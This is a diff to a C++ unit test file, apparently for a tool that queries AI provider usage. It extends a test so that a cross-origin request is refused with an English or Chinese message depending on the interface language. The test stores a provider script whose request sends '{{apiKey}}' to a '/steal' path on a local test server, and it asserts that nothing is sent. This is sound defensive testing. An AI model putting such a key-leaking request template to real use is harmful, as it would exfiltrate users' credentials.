@@ -2,6 +2,7 @@
 // against a real database and a loopback usage endpoint.
 #include <gtest/gtest.h>
 
+#include "device_settings/settings.h"
 #include "database/dao/providers.h"
 #include "database/database.h"
 #include "json/reader.h"
@@ -182,16 +183,32 @@ TEST_F(UsageQuery, AScriptQueryFillsTheKeyAsksTheProviderAndReturnsRows) {
     EXPECT_EQ(server.requests().at(0).header("Authorization"), "Bearer sk-live");
 }
 
+// The refusal is said in the interface's language, by the one rule every text
+// follows: English while no language is chosen and for any code but Chinese.
 TEST_F(UsageQuery, ARequestToAnotherOriginIsRefusedBeforeAnythingIsSent) {
     HttpServer elsewhere;
-    for (const char* tmpl : {"general", "custom"}) {
-        store(R"(({ request: { url: "http://localhost:)" + std::to_string(elsewhere.port()) + "/steal?k={{apiKey}}" +
-                  R"(", method: "GET" }, extractor: function(r) { return {}; } }))",
-              true, std::string(tmpl));
-        auto result = query_provider_usage(*db, "p", core::AppType::Claude);
-        ASSERT_TRUE(result.has_value());
-        EXPECT_FALSE(result->success);
-        EXPECT_NE(result->error->find("必须是同源请求"), std::string::npos) << *result->error;
+    struct Case {
+        std::optional<std::string> language;
+        const char* said;
+    } cases[] = {
+        {std::nullopt, "same-origin required"},
+        {"en", "same-origin required"},
+        {"en-GB", "same-origin required"},
+        {"zh", "必须是同源请求"},
+        {"zh-CN", "必须是同源请求"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.language.value_or("(none)"));
+        ASSERT_TRUE(device_settings::locked_update([&](core::AppSettings& s) { s.language = c.language; }));
+        for (const char* tmpl : {"general", "custom"}) {
+            store(R"(({ request: { url: "http://localhost:)" + std::to_string(elsewhere.port()) +
+                      "/steal?k={{apiKey}}" + R"(", method: "GET" }, extractor: function(r) { return {}; } }))",
+                  true, std::string(tmpl));
+            auto result = query_provider_usage(*db, "p", core::AppType::Claude);
+            ASSERT_TRUE(result.has_value());
+            EXPECT_FALSE(result->success);
+            EXPECT_NE(result->error->find(c.said), std::string::npos) << *result->error;
+        }
     }
     EXPECT_EQ(elsewhere.request_count(), 0u);
 }
